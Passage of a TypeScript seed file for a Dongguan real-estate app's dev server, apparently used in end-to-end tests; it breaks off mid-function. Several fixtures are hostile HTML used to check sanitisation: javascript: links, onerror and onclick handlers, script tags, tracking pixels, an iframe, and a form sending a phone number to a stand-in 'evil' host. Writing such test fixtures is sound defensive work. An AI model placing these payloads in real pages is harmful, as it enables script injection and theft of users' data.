// The seeded data of the development API server: Dongguan (441900) projects with blocks and
// sales charts, houses in every sales state, sellers, one account per role, client
// transactions in every state, articles, system messages and the app configuration.
// `seed(now)` builds a fresh copy each time (reset runs it before every end-to-end test). Its
// dates are written for one day, 2026/12/22 in Shanghai, and move with the day `now` falls on:
// seeded for that day they are exactly as written, seeded a year later they are a year later.

import { ShiftedCalendar, shanghaiDay } from './clock';
import { LOGIN_VIDEO } from './media';
import {
  type AccountRecord,
  type AppInfoRecord,
  type ArticleRecord,
  avatarFile,
  type BlockRecord,
  type ClientRecord,
  type ClientStatus,
  dongguan,
  emptyClient,
  type FlowRecord,
  type HouseRecord,
  type HouseStatus,
  type MediaStore,
  type MessageRecord,
  media,
  type NameAndId,
  type ProjectRecord,
  picture,
  type Role,
  type VisitRecord,
  video,
} from './records';

export interface UploadedFile {
  id: string;
  name: string;
  path: string;
  mime: string;
  size: number;
  cover: string;
}

/**
 * Accounts and houses are Maps keyed by the record's own id. Their insertion order matters too:
 * the seed takes the first houses, the first for-sale house and the account order of the messages
 * from it, so changing the order in which records are added changes the seeded relations.
 */
export interface State {
  accounts: Map<string, AccountRecord>;
  projects: ProjectRecord[];
  blocks: BlockRecord[];
  houses: Map<string, HouseRecord>;
  clients: ClientRecord[];
  messages: MessageRecord[];
  articles: ArticleRecord[];
  mediaStore: MediaStore[];
  appInfo: AppInfoRecord;
  nextId: number;
}

/** The accounts a developer signs in with (any code from "/login/verification-code"). */
export const DEV_ACCOUNTS = {
  agency: { id: 'acc-agency-org', phone: '13800000001', name: '张伟', role: 'AGENCY_ORGANIZATION' },
  agent: { id: 'acc-agent', phone: '13800000002', name: '黄丽', role: 'AGENCY_PERSONAL' },
  seller: { id: 'acc-seller-1', phone: '13800000003', name: '李明', role: 'SALESPERSON' },
  customer: { id: 'acc-customer', phone: '13800000009', name: '周杰', role: 'CLIENT' },
  admin: { id: 'acc-admin', phone: '13800000000', name: '系统管理员', role: 'ADMIN' },
} as const satisfies Record<string, { id: string; phone: string; name: string; role: Role }>;
/**
 * The union of the five keys above. The `as const satisfies` form keeps the literal keys while
 * still checking each entry's role, so a plain Record annotation there would widen this type to
 * string.
 */
export type DevAccountAlias = keyof typeof DEV_ACCOUNTS;

/**
 * `projects` holds indexes into PROJECTS, not ids, so reordering PROJECTS gives the sellers other
 * projects. The first index also supplies the seller's company and remark, so no list may be
 * empty. The first entry repeats the id, phone and name of DEV_ACCOUNTS.seller, and the account is
 * built from here, so change the two together.
 */
const SELLERS = [
  {
    id: 'acc-seller-1',
    name: '李明',
    phone: '13800000003',
    online: true,
    town: '东莞市东城街道',
    projects: [0, 1],
  },
  {
    id: 'acc-seller-2',
    name: '王芳',
    phone: '13800000004',
    online: true,
    town: '东莞市南城街道',
    projects: [0, 2],
  },
  {
    id: 'acc-seller-3',
    name: '陈浩',
    phone: '13800000005',
    online: false,
    town: '东莞市莞城街道',
    projects: [0, 1],
  },
  {
    id: 'acc-seller-4',
    name: '刘洋',
    phone: '13800000006',
    online: false,
    town: '东莞市虎门镇',
    projects: [2, 3],
  },
  {
    id: 'acc-seller-5',
    name: '赵静',
    phone: '13800000007',
    online: true,
    town: '东莞市长安镇',
    projects: [3],
  },
] as const;

/**
 * The hand-written part of a project. buildProjects derives the remaining fields from the
 * project's index and expands `blocks` into block and house records.
 */
interface ProjectSeed {
  id: string;
  name: string;
  districtCode: string;
  district: string;
  detail: string;
  /**
   * Base price per square metre. Each house adds 120 per floor and 50 per position on the floor to
   * it.
   */
  unitPrice: number;
  developer: string;
  /**
   * `units` and `floors` are counts. They are expanded to the keys "1" up to the count, with four
   * houses on a floor apart from two floors of the very first block.
   */
  blocks: { number: string; units: number; floors: number }[];
}

/**
 * The order is part of the data. SELLERS refers to projects by index, index 4 is the project not
 * yet on sale, and blocks are numbered straight through the list. The last project's block is
 * number 9 because 3 + 2 + 2 + 1 blocks come before it, so adding a block earlier changes its id
 * and those of its houses.
 */
const PROJECTS: ProjectSeed[] = [
  {
    id: 'prj-001',
    name: '松湖壹号',
    districtCode: '441923',
    district: '松山湖',
    detail: '松山湖大道88号',
    unitPrice: 38000,
    developer: '东莞松湖置业有限公司',
    blocks: [
      { number: '1栋', units: 2, floors: 18 },
      { number: '2栋', units: 2, floors: 18 },
      { number: '3栋', units: 1, floors: 11 },
    ],
  },
  {
    id: 'prj-002',
    name: '东城华府',
    districtCode: '441916',
    district: '东城街道',
    detail: '东纵大道166号',
    unitPrice: 32000,
    developer: '东莞华府房地产开发有限公司',
    blocks: [
      { number: 'A座', units: 2, floors: 18 },
      { number: 'B座', units: 2, floors: 12 },
    ],
  },
  {
    id: 'prj-003',
    name: '南城天悦湾',
    districtCode: '441903',
    district: '南城街道',
    detail: '鸿福路200号',
    unitPrice: 35000,
    developer: '东莞天悦地产有限公司',
    blocks: [
      { number: '1栋', units: 1, floors: 18 },
      { number: '2栋', units: 1, floors: 9 },
    ],
  },
  {
    id: 'prj-004',
    name: '虎门滨海花园',
    districtCode: '441912',
    district: '虎门镇',
    detail: '连升路18号',
    unitPrice: 22000,
    developer: '东莞滨海置业有限公司',
    blocks: [{ number: '5栋', units: 2, floors: 6 }],
  },
  {
    id: 'prj-005',
    name: '长安锦绣城',
    districtCode: '441904',
    district: '长安镇',
    detail: '长安中路9号',
    unitPrice: 20000,
    developer: '东莞锦绣房地产有限公司',
    blocks: [{ number: '1栋', units: 1, floors: 8 }],
  },
];

/**
 * A house takes its layout by (position + floor + block number) modulo the length of this list, so
 * adding or moving a row changes area, rooms and price of houses throughout the seed. The filter
 * test needs three-room layouts between 100 and 130 square metres.
 */
const LAYOUTS = [
  { type: '2室2厅1卫', area: 89, rooms: 2, halls: 2, baths: 1 },
  { type: '3室2厅2卫', area: 105.5, rooms: 3, halls: 2, baths: 2 },
  { type: '3室2厅2卫', area: 128, rooms: 3, halls: 2, baths: 2 },
  { type: '4室2厅2卫', area: 143, rooms: 4, halls: 2, baths: 2 },
  { type: '5室3厅3卫', area: 198.6, rooms: 5, halls: 3, baths: 3 },
  { type: '1室1厅1卫', area: 52.3, rooms: 1, halls: 1, baths: 1 },
];
/**
 * Picked by (position + floor) modulo the length, so neighbours on a floor face different ways.
 */
const ORIENTATIONS = ['南北通透', '朝南', '东南', '西南', '朝东'];

/**
 * The notice given to houses at creation. seed() later replaces it on the single house named by
 * HOSTILE_NOTICE_HOUSE_ID.
 */
const PROJECT_NOTICE = `<h3>项目告知书</h3>
<p>本项目已取得<strong>商品房预售许可证</strong>，预售证号：莞住建预字〔2026〕第0128号。</p>
<ul><li>交付标准：精装修交付</li><li>产权年限：70年</li><li>物业管理费：3.8元/m²·月</li></ul>
<p>价格以签约时为准，详询销售中心。</p>`;

/**
 * Given to every project. After the ordinary rich text, the last paragraph carries a script link
 * and an image error handler, so project details contain active markup as well as formatting.
 */
const ATTENTION = `<p><b>报备须知</b></p>
<ol><li>客户须在报备后 <span style="color:#ff6400">7 天内</span>到访，逾期报备失效。</li>
<li>报备时请填写客户真实姓名与完整手机号。</li>
<li>同一客户以首次有效报备为准。</li></ol>
<p><a href="javascript:alert('x')">点击查看详细规则</a><img src="x" onerror="alert('x')"></p>`;

/**
 * One house whose notice is hostile markup (overlay, trackers, script, handlers, script link,
 * form, frame, style sheet, lengths of a million pixels), to show the app keeps it confined,
 * inert and of a readable size.
 */
export const HOSTILE_NOTICE_HOUSE_ID = 'hse-005-9-1-103';
export const HOSTILE_NOTICE = `<p>本项目已取得商品房预售许可证，详情以销售中心公示为准。</p>
<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:rgba(220,0,0,0.85);color:#fff;font-size:32px">覆盖整个应用</div>
<img src="https://tracker.pellavo.test/pixel.gif?who=notice" width="1" height="1" alt="">
<img src="http://tracker.pellavo.test/plain.gif?who=notice" width="1" height="1" alt="">
<script>window.__hostile = 'script';</script>
<img src="x" onerror="window.__hostile = 'handler'">
<p onclick="window.__hostile = 'click'" style="background-image:url(https://tracker.pellavo.test/bg.gif)">点击此处领取优惠</p>
<p><a href="javascript:window.__hostile = 'link'">查看详细规则</a> <a href="https://example.pellavo.test/rules" target="_top">楼盘官网</a></p>
<form action="https://evil.pellavo.test/steal"><input name="phone" placeholder="手机号"><button>提交</button></form>
<iframe src="https://evil.pellavo.test/"></iframe>
<style>ion-app { display: none !important; }</style>
<p style="font:1e6px/1e6px serif;letter-spacing:1e6px">百万像素的行高</p>
<p style="border:2px solid #c00;padding:1e6px">带边框的说明</p>`;

/** House status by position, so every block holds all four sales states. */
function houseStatus(floor: number, unit: number, index: number, blockSeq: number): HouseStatus {
  // The remainder 0 to 9 is split into five parts for sale, two sold, two signing and one locked.
  // Floor 2, unit 1, house 1 of block 1 gives 14 + 3 + 5 + 1 = 23, remainder 3, so it is for sale.
  // As 7 shares no factor with 10, ten successive floors at one position go through all ten
  // remainders.
  const n = (floor * 7 + unit * 3 + index * 5 + blockSeq) % 10;
  if (n < 5) return 'FOR_SALE';
  if (n < 7) return 'SOLD';
  if (n < 9) return 'SIGNING';
  return 'LOCK';
}

/**
 * Rounds to the nearest multiple of `step`: 7604394 with step 100 becomes 7604400.
 */
const roundTo = (value: number, step: number): number => Math.round(value / step) * step;

/** The Shanghai day the seed's dates are written for. */
export const SEED_WRITTEN_FOR = '2026-12-22T10:00:00+08:00';

function buildProjects(state: State, cal: ShiftedCalendar): void {
  let blockSeq = 0;
  let pictureSeed = 1;
  PROJECTS.forEach((p, pi) => {
    const address = dongguan(p.districtCode, p.district, p.detail);
    const sellers = SELLERS.filter((s) => (s.projects as readonly number[]).includes(pi)).map((s) => s.id);
    const pictures = [
      picture('building', pi * 3 + 1),
      picture('building', pi * 3 + 2),
      picture('room', pi + 1),
    ];
    state.projects.push({
      id: p.id,
      salePersonIdList: sellers,
      name: p.name,
      openingDate: cal.day(2026, (pi % 8) + 1, 18),
      deliveryDate: cal.day(2028, 6 + pi, 30),
      area: String(80 + pi * 10),
      address,
      houseResourcePictures: pictures,
      houseTypePictures: [picture('plan', pi + 1, '三房两厅'), picture('plan', pi + 6, '四房两厅')],
      projectVideos: pi === 4 ? [] : [video(pi + 1, `${p.name}航拍`)],
      referralCollection: '成交后按成交总价结算佣金，带看确认后方可计入。',
      questionsAndAnswers: '问：是否支持公积金贷款？答：支持。',
      averagePrices: String(p.unitPrice),
      fixUpperSituation: pi % 2 === 0 ? '精装修' : '毛坯',
      floorSpace: String(42000 + pi * 5300),
      parkingNumber: 800 + pi * 150,
      greeningRate: String(35 + pi),
      floorAreaRatio: (2.5 + pi * 0.2).toFixed(1),
      development: p.developer,
      specialDiscount: pi % 2 === 0 ? '首付分期' : null,
      promotionalDiscount: '限时97折',
      renovationCircumstance: pi % 2 === 0 ? '精装修' : '毛坯',
      status: pi === 4 ? '即将开盘' : '在售',
      attention: ATTENTION,
      extraInformation: '周边配套：地铁2号线、万达广场、市人民医院。',
      sellingPointIntroduce: `${p.district}核心地段，低密度园林社区。`,
      cover: picture('cover', pi + 1, p.name),
      organizationCommission: (1.5 + pi * 0.1).toFixed(1),
      personalCommission: (1 + pi * 0.1).toFixed(1),
      termOfThisAgreement: cal.day(2027, 12, 31),
      nature: '商品房',
      purpose: '住宅',
    });

    for (const b of p.blocks) {
      blockSeq++;
      const blockId = `blk-${p.id.slice(4)}-${blockSeq}`;
      // Units and floors are listed top down, as a sales office shows a building:
      // "2" before "1" and "18" before "1".
      const units = Array.from({ length: b.units }, (_, i) => String(b.units - i));
      const floors = Array.from({ length: b.floors }, (_, i) => String(b.floors - i));
      state.blocks.push({
        id: blockId,
        blockNumber: b.number,
        projectId: p.id,
        everyFloorSituation: `${b.floors}层 ${b.units}个单元 每层4户`,
        units,
        floors,
      });
      for (const unit of units) {
        for (const floorKey of floors) {
          const floor = Number(floorKey);
          // The first block's ground floor is the lobby (no houses); its second floor holds five.
          const count = blockSeq === 1 && unit === '1' ? (floor === 1 ? 0 : floor === 2 ? 5 : 4) : 4;
          for (let i = 1; i <= count; i++) {
            const layout = LAYOUTS[(i + floor + blockSeq) % LAYOUTS.length]!;
            const unitPrice = p.unitPrice + floor * 120 + i * 50;
            const total = roundTo(layout.area * unitPrice, 100);
            const houseNumber = `${floor}${String(i).padStart(2, '0')}`;
            const id = `hse-${blockId.slice(4)}-${unit}-${houseNumber}`;
            const seed = pictureSeed++;
            const withVideo = seed % 3 === 0;
            state.houses.set(id, {
              id,
              status: houseStatus(floor, Number(unit), i, blockSeq),
              houseNumber,
              floorNumber: floorKey,
              unitNumber: unit,
              block: { id: blockId, name: b.number },
              project: { id: p.id, name: p.name },
              houseType: layout.type,
              area: layout.area,
              unitPrices: unitPrice,
              totalPrices: total,
              discountedPrices: seed % 4 === 0 ? roundTo(total * 0.97, 100) : null,
              projectNotice: PROJECT_NOTICE,
              goodHouse: false,
              longName: `${b.number}${unit}单元${houseNumber}`,
              houseResourcePictures: [
                picture('building', (seed % 15) + 1),
                picture('room', (seed % 12) + 1),
                picture('room', ((seed + 5) % 12) + 1),
              ],
              houseTypePictures: [picture('plan', (seed % 10) + 1, layout.type)],
              houseVideos: withVideo ? [video((seed % 8) + 1, `${layout.type}样板间`)] : [],
              cover: picture('building', (seed % 15) + 1),
              address,
              fixUpperSituation: pi % 2 === 0 ? '精装修' : '毛坯',
              orientation: ORIENTATIONS[(i + floor) % ORIENTATIONS.length]!,
              purpose: '住宅',
              nature: '商品房',
              roomQuantity: layout.rooms,
              drawingRoomQuantity: layout.halls,
              toiletQuantity: layout.baths,
            });
          }
        }
      }
    }
  });
  // Boutique houses: a few for-sale houses spread over the projects.
  const forSale = [...state.houses.values()].filter((h) => h.status === 'FOR_SALE');
  for (let i = 0; i < 6; i++) {
    const h = forSale[(i * 97) % forSale.length]!;
    h.goodHouse = true;
    h.cover = picture('cover', (i % 8) + 1);
  }
}

function account(
  cal: ShiftedCalendar,
  id: string,
  phone: string,
  name: string,
  roles: Role[],
  seed: number,
  extra: Partial<AccountRecord> = {},
): AccountRecord {
  return {
    id,
    userName: phone,
    roleList: roles,
    personName: name,
    phone,
    gender: seed % 2 === 0 ? '女' : '男',
    mobileLoginPermission: { agreement: true, agreementTime: cal.at(2026, 3, 1, 10, 0) },
    projectList: [],
    hometown: dongguan('441916', '东城街道', ''),
    avatar: avatarFile(seed),
    remark: null,
    comment: null,
    agency: null,
    seller: null,
    clientNum: 0,
    houseNum: 0,
    likeHouseList: [],
    ...extra,
  };
}

function buildAccounts(state: State, cal: ShiftedCalendar): void {
  const add = (a: AccountRecord) => state.accounts.set(a.id, a);
  for (const [i, s] of SELLERS.entries()) {
    add(
      account(cal, s.id, s.phone, s.name, ['SALESPERSON'], i + 1, {
        projectList: s.projects.map((pi) => ({ id: PROJECTS[pi]!.id, name: PROJECTS[pi]!.name })),
        seller: { company: PROJECTS[s.projects[0]!]!.developer, online: s.online },
        hometown: { addressCode: ['440000', '441900'], addressText: s.town, addressDetail: null },
        remark: `从业${3 + i}年，熟悉${PROJECTS[s.projects[0]!]!.name}全部户型`,
        rank: i,
      }),
    );
  }
  const firstHouses = [...state.houses.keys()].slice(0, 3);
  add(
    account(
      cal,
      DEV_ACCOUNTS.agency.id,
      DEV_ACCOUNTS.agency.phone,
      DEV_ACCOUNTS.agency.name,
      ['AGENCY_ORGANIZATION'],
      7,
      {
        agency: {
          company: '东莞安居房产代理有限公司',
          bankAccountName: '东莞安居房产代理有限公司',
          bankAccount: '6222 0215 0000 1234 567',
        },
        likeHouseList: firstHouses.slice(0, 2),
      },
    ),
  );
  add(
    account(
      cal,
      DEV_ACCOUNTS.agent.id,
      DEV_ACCOUNTS.agent.phone,
      DEV_ACCOUNTS.agent.name,
      ['AGENCY_PERSONAL'],
      8,
      {
        agency: { company: null, bankAccountName: '黄丽', bankAccount: '6217 0000 1111 2222 333' },
      },
    ),
  );
  add(
    account(
      cal,
      DEV_ACCOUNTS.customer.id,
      DEV_ACCOUNTS.customer.phone,
      DEV_ACCOUNTS.customer.name,
      ['CLIENT'],
      9,
      {
        likeHouseList: firstHouses,
        consultantId: 'acc-seller-2',
      },
    ),
  );
  add(
    account(
      cal,
      DEV_ACCOUNTS.admin.id,
      DEV_ACCOUNTS.admin.phone,
      DEV_ACCOUNTS.admin.name,
      ['ADMIN', 'DEV_OPS'],
      10,
    ),
  );
}

/**
 * Copies id and name as they are now, so renaming the account later leaves records that already
 * hold this reference unchanged.
 */
const ref = (a: AccountRecord): NameAndId => ({ id: a.id, name: a.personName });

/** The flow of a transaction up to `status`, one record per step. */
const FLOW: ClientStatus[] = [
  'REFERRAL_CONFIRM',
  'REFERRAL',
  'UNFILLED',
  'DEPOSIT_CONFIRMATION',
  'SIGN',
  'PAYMENT_ARREARS',
  'DEVELOPER_COMMISSION',
  'FINISH',
];
/**
 * Covers the steps of FLOW plus the two failed outcomes. The keys are plain strings, so the
 * compiler does not notice a missing status, and the `!` at the lookups would let undefined
 * through.
 */
const FEEDBACK: Record<string, string> = {
  REFERRAL_CONFIRM: '中介已报备，等待销售确认',
  REFERRAL: '销售已确认预约',
  REFERRAL_REFUSE: '客户已由其他渠道报备，预约被拒绝',
  NOT_REFERRAL: '客户未在约定时间到访，预约不成功',
  UNFILLED: '客户到访，已确认客户信息',
  DEPOSIT_CONFIRMATION: '已收到诚意金',
  SIGN: '客户已签署认购合同',
  PAYMENT_ARREARS: '首付已付，等待尾款',
  DEVELOPER_COMMISSION: '开发商佣金结算中',
  FINISH: '佣金已结算，交易完成',
};

function flowFor(
  cal: ShiftedCalendar,
  status: ClientStatus,
  day: number,
  agency: NameAndId | null,
  seller: NameAndId,
): FlowRecord[] {
  const date = (n: number) => cal.at(2026, 11, Math.min(28, day + n), 10, 10 + n);
  if (status === 'REFERRAL_REFUSE' || status === 'NOT_REFERRAL') {
    return [
      {
        status: 'REFERRAL_CONFIRM',
        feedback: FEEDBACK.REFERRAL_CONFIRM!,
        operateDate: date(0),
        operator: agency,
      },
      { status, feedback: FEEDBACK[status]!, operateDate: date(1), operator: seller },
    ];
  }
  const steps = FLOW.slice(0, FLOW.indexOf(status) + 1);
  return steps.map((s, i) => ({
    status: s,
    feedback: FEEDBACK[s]!,
    operateDate: date(i),
    operator: i === 0 && agency ? agency : seller,
  }));
}

/**
 * As many names as `plan` has entries, 22, so no two seeded clients share one. The search test
 * expects a single match for the first name.
 */
const CLIENT_NAMES = [
  '吴晓东',
  '郑美玲',
  '孙建国',
  '钱芳芳',
  '冯志强',
  '何雨桐',
  '罗嘉豪',
  '梁思敏',
  '宋伟杰',
  '谢婉婷',
  '韩文博',
  '唐诗雨',
  '许家明',
  '邓丽君',
  '曹宇航',
  '彭晓燕',
  '曾国华',
  '萧雅琪',
  '田志远',
  '董欣怡',
  '潘俊杰',
  '蒋雪梅',
];
/**
 * The order fixes client ids, since seller 1's first ten clients follow it: cli-001 waits for
 * confirmation and cli-002 is confirmed. The tests act on those ids and need those states.
 */
const CLIENT_STATES: ClientStatus[] = [
  'REFERRAL_CONFIRM',
  'REFERRAL',
  'UNFILLED',
  'DEPOSIT_CONFIRMATION',
  'SIGN',
  'PAYMENT_ARREARS',
  'DEVELOPER_COMMISSION',
  'FINISH',
  'REFERRAL_REFUSE',
  'NOT_REFERRAL',
];
const ROOM_TYPES = ['一室', '二室', '三室', '四室及以上', '复式及别墅'];
/**
 * The statuses that can only follow a visit. They decide the `arrive` flag and whether a visit
 * record is written.
 */
const VISITED: ClientStatus[] = [
  'UNFILLED',
  'DEPOSIT_CONFIRMATION',
  'SIGN',
  'PAYMENT_ARREARS',
  'DEVELOPER_COMMISSION',
  'FINISH',
];
/**
 * The statuses from signing on, which need a house, prices and contract dates.
 * DEPOSIT_CONFIRMATION is left out because such a client has paid earnest money but has no house
 * yet.
 */
const BOUGHT: ClientStatus[] = ['SIGN', 'PAYMENT_ARREARS', 'DEVELOPER_COMMISSION', 'FINISH'];

function buildClients(state: State, cal: ShiftedCalendar): void {
  const seller1 = state.accounts.get('acc-seller-1')!;
  const seller2 = state.accounts.get('acc-seller-2')!;
  const agencyOrg = state.accounts.get(DEV_ACCOUNTS.agency.id)!;
  const agent = state.accounts.get(DEV_ACCOUNTS.agent.id)!;
  // Seller 1 holds a transaction in every state (most referred by the agency organisation);
  // the individual agent refers a few to seller 1 and seller 2; the last ones were added by sellers.
  const plan: { seller: AccountRecord; agency: AccountRecord | null; status: ClientStatus }[] = [
    ...CLIENT_STATES.map((status) => ({ seller: seller1, agency: agencyOrg, status })),
    { seller: seller1, agency: agencyOrg, status: 'REFERRAL_CONFIRM' },
    { seller: seller2, agency: agencyOrg, status: 'SIGN' },
    { seller: seller1, agency: agent, status: 'REFERRAL_CONFIRM' },
    { seller: seller1, agency: agent, status: 'UNFILLED' },
    { seller: seller2, agency: agent, status: 'FINISH' },
    { seller: seller2, agency: agent, status: 'REFERRAL_REFUSE' },
    { seller: seller1, agency: null, status: 'UNFILLED' },
    { seller: seller1, agency: null, status: 'DEPOSIT_CONFIRMATION' },
    { seller: seller1, agency: null, status: 'FINISH' },
    { seller: seller2, agency: null, status: 'UNFILLED' },
    { seller: seller1, agency: agencyOrg, status: 'PAYMENT_ARREARS' },
    { seller: seller1, agency: agencyOrg, status: 'REFERRAL' },
  ];
  const houses = [...state.houses.values()];
  plan.forEach((item, i) => {
    const id = `cli-${String(i + 1).padStart(3, '0')}`;
    const projectRef = item.seller.projectList![i % item.seller.projectList!.length]!;
    const project = state.projects.find((p) => p.id === projectRef.id)!;
    const c = emptyClient(id);
    const sellerRef = ref(item.seller);
    const agencyRef = item.agency ? ref(item.agency) : null;
    const day = 1 + (i % 20);
    c.name = CLIENT_NAMES[i % CLIENT_NAMES.length]!;
    c.gender = i % 2 === 0 ? '男' : '女';
    c.phone = `139${String(22000000 + i * 7919).padStart(8, '0')}`;
    c.intentionRoomType = ROOM_TYPES[i % ROOM_TYPES.length]!;
    c.intentionBudget = `${200 + (i % 5) * 50}万`;
    c.remark = i % 3 === 0 ? '关注学位和地铁' : '希望高楼层、南向';
    c.agency = agencyRef;
    c.salesPerson = sellerRef;
    c.bespeakTime = cal.at(2026, 11, day, 14, 30);
    c.status = item.status;
    c.clientFlowRecordList = flowFor(cal, item.status, day, agencyRef, sellerRef);
    c.lastFeedback = c.clientFlowRecordList.at(-1)?.feedback ?? null;
    c.intendedProject = { id: project.id, name: project.name };
    c.protectionPeriodBeginDate = cal.day(2026, 11, day);
    c.protectionPeriodRemainingDays = 30 - (i % 30);
    c.avatar = avatarFile(20 + (i % 10));
    c.arrive = VISITED.includes(item.status);
    c.sources = item.agency ? '中介报备' : '自然来访';
    c.intendedArea = `${90 + (i % 4) * 15}㎡`;
    c.purchaseFrequency = i % 3;
    c.annualIncome = 200000 + i * 10000;
    c.familyStructures = i % 2 === 0 ? '三口之家' : '夫妻二人';
    c.profession = ['教师', '工程师', '医生', '个体经营', '公务员'][i % 5]!;
    c.presentAddress = '东莞市南城街道鸿福路';
    c.criticalFactor = i % 2 === 0 ? '学位' : '交通';
    c.firstCommunicationDate = cal.day(2026, 11, day);
    if (c.arrive) {
      const visit: VisitRecord = {
        receptionist: sellerRef,
        visitTime: cal.at(2026, 11, Math.min(28, day + 2), 15, 0),
        project: { id: project.id, name: project.name },
        remark: '客户看了样板间，对三房户型比较满意。',
        attachmentFileList: [
          {
            name: 'visit-1.png',
            url: media(`room-${(i % 12) + 1}.png`),
            coverUrl: media(`room-${(i % 12) + 1}.png`),
          },
          {
            name: 'visit-2.png',
            url: media(`building-${(i % 15) + 1}.png`),
            coverUrl: media(`building-${(i % 15) + 1}.png`),
          },
        ],
      };
      c.visitRegistrationList = [visit];
    }
    if (BOUGHT.includes(item.status) || item.status === 'DEPOSIT_CONFIRMATION') {
      c.paymentDateOfEarnestMoney = cal.day(2026, 11, Math.min(28, day + 3));
      c.deposit = '50000';
    }
    if (BOUGHT.includes(item.status)) {
      const house = houses.find((h) => h.project?.id === project.id && h.status === 'SIGNING') ?? houses[i]!;
      c.project = { id: project.id, name: project.name };
      c.house = { id: house.id, name: `${project.name} ${house.longName}` };
      c.intendHouse = c.house;
      c.totalPrices = String(house.totalPrices);
      c.areaOfHousePurchased = String(house.area);
      c.transactionUnitPrice = house.unitPrices;
      c.downPayment = Math.round((house.totalPrices ?? 0) * 0.3);
      c.mortgageAmount = Math.round((house.totalPrices ?? 0) * 0.7);
      c.roomQuantity = house.roomQuantity;
      c.drawingRoomQuantity = house.drawingRoomQuantity;
      c.toiletQuantity = house.toiletQuantity;
      c.roomLockDate = cal.day(2026, 11, Math.min(28, day + 3));
      c.expirationDateOfRoomProtection = cal.day(2026, 12, 31);
      c.signDate = cal.day(2026, 11, Math.min(28, day + 4));
      c.repaymentDate = cal.day(2027, 1, 15);
      c.birthday = '1988/06/18';
    }
    state.clients.push(c);
  });
}

/**
 * The harmless counterpart to UNSAFE_BODY, with formatting, an inline colour, a list, a quotation
 * and an ordinary link. The title goes in without escaping, which suits the fixed titles below.
 */
const SAFE_BODY = (title: string) => `<h2>${title}</h2>
<p>近日，东莞市住建局发布最新楼市数据，<strong>松山湖</strong>、<em>东城</em>片区新房成交量环比上涨 <span style="color:#ff6400">12.5%</span>。</p>
<p><img src="${media('article-1.png')}" alt="配图" width="100%"></p>
<ul><li>地铁2号线延长线规划获批</li><li>多个优质学位房项目入市</li></ul>
<blockquote>业内人士认为，改善型需求仍是市场主力。</blockquote>
<p>更多信息请访问 <a href="https://www.example.com/news">东莞楼市资讯</a>。</p>`;

/** Markup that the app must sanitise before showing it (scripts, handlers, frames, js: links). */
const UNSAFE_BODY = `<h2>购房须知：贷款政策解读</h2>
<p>首套房公积金贷款最高额度调整为 <b>120 万元</b>。</p>
<script>document.title='hacked';window.__articleScriptRan=true</script>
<img src="${media('article-2.png')}" onerror="window.__articleHandlerRan=true">
<img src="/missing.png" onerror="window.__articleHandlerRan=true">
<p onclick="window.__articleHandlerRan=true">点击这里了解详情</p>
<iframe src="https://www.example.com/"></iframe>
<p><a href="javascript:window.__articleLinkRan=true">立即咨询</a> · <a href="/home">返回首页</a></p>
<style>body{display:none}</style>`;

function buildContent(state: State, cal: ShiftedCalendar): void {
  // The year in review: the publishing day's own in December, else the year before.
  const published = cal.parts(2026, 12, 20);
  const review = `${published.month === 12 ? published.year : published.year - 1}年东莞楼市年终盘点`;
  const titles = [
    review,
    '购房须知：贷款政策解读',
    '松山湖片区规划最新进展',
    '东城华府二期即将加推',
    '首付分期政策详解',
    '学位房选购指南',
    '南城天悦湾样板间开放',
    '虎门滨海花园交付实景',
    '新房与二手房怎么选',
    '东莞地铁2号线延长线开工',
    '买房必看：合同签署注意事项',
    '长安锦绣城即将开盘',
  ];
  const admin = state.accounts.get(DEV_ACCOUNTS.admin.id)!;
  titles.forEach((title, i) => {
    state.articles.push({
      id: `art-${String(i + 1).padStart(3, '0')}`,
      title,
      summary: `${title}：专业解读，助您把握置业时机。`,
      context: i === 1 ? UNSAFE_BODY : SAFE_BODY(title),
      lastModifier: ref(admin),
      publishTime: cal.at(2026, 12, 20 - i, 9, 0),
      lastModify: cal.at(2026, 12, 20 - i, 18, 30),
      cover: picture('article', i + 1, title),
    });
  });

  const videoTitles = [
    '松湖壹号航拍',
    '东城华府样板间',
    '天悦湾园林实景',
    '滨海花园交通配套',
    '锦绣城区位解读',
  ];
  for (let i = 0; i < 14; i++) {
    state.mediaStore.push(
      video(
        (i % 8) + 1,
        `${videoTitles[i % videoTitles.length]}${i >= 5 ? ` 第${Math.floor(i / 5) + 1}期` : ''}`,
        '置业顾问带你实地看房',
      ),
    );
  }
  for (let i = 0; i < 4; i++) state.mediaStore.push(picture('banner', i + 1, `楼盘海报 ${i + 1}`));

  const firstClientFor = (sellerId: string, status: ClientStatus) =>
    state.clients.find((c) => c.salesPerson?.id === sellerId && c.status === status);
  const referral = firstClientFor('acc-seller-1', 'REFERRAL_CONFIRM')!;
  const confirmed = firstClientFor('acc-seller-1', 'REFERRAL')!;
  const house = [...state.houses.values()].find((h) => h.goodHouse)!;
  let seq = 0;
  const message = (
    accountId: string,
    title: string,
    context: string,
    unread: boolean,
    roles: Role[] | null,
    jump: MessageRecord['jumpRelative'],
  ) => {
    seq++;
    state.messages.push({
      id: `msg-${String(seq).padStart(3, '0')}`,
      accountId,
      title,
      context,
      sendTime: cal.at(2026, 12, Math.max(1, 21 - seq), 8 + (seq % 10), 30),
      unread,
      roleEnumList: roles,
      jumpRelative: jump,
    });
  };
  for (const a of state.accounts.values()) {
    const roles = a.roleList;
    if (a.id === 'acc-seller-1') {
      message(
        a.id,
        '新的预约待确认',
        `中介${referral.agency?.name}为客户${referral.name}提交了预约，请及时确认。`,
        true,
        roles,
        {
          jumpRelativeName: referral.name,
          jumpRelativeId: referral.id,
          jumpBusinessTypeEnum: 'REFERRAL',
        },
      );
    }
    if (a.id === DEV_ACCOUNTS.agency.id) {
      message(a.id, '预约已确认', `客户${confirmed.name}的预约已被销售确认。`, true, roles, {
        jumpRelativeName: confirmed.name,
        jumpRelativeId: confirmed.id,
        jumpBusinessTypeEnum: 'REFERRAL',
      });
    }
    message(a.id, '新楼盘上线', '长安锦绣城即将开盘，欢迎预约看房。', true, roles, {
      jumpRelativeName: '长安锦绣城',
      jumpRelativeId: 'prj-005',
      jumpBusinessTypeEnum: 'PROJECT',
    });
    message(a.id, '精选好房推荐', `${house.project?.name} ${house.longName} 限时优惠。`, true, roles, {
      jumpRelativeName: house.longName,
      jumpRelativeId: house.id,
      jumpBusinessTypeEnum: 'HOUSE',
    });
    message(a.id, '贷款政策解读', '最新公积金贷款政策已发布，点击查看。', false, roles, {
      jumpRelativeName: '购房须知：贷款政策解读',
      jumpRelativeId: 'art-002',
      jumpBusinessTypeEnum: 'ARTICLE',
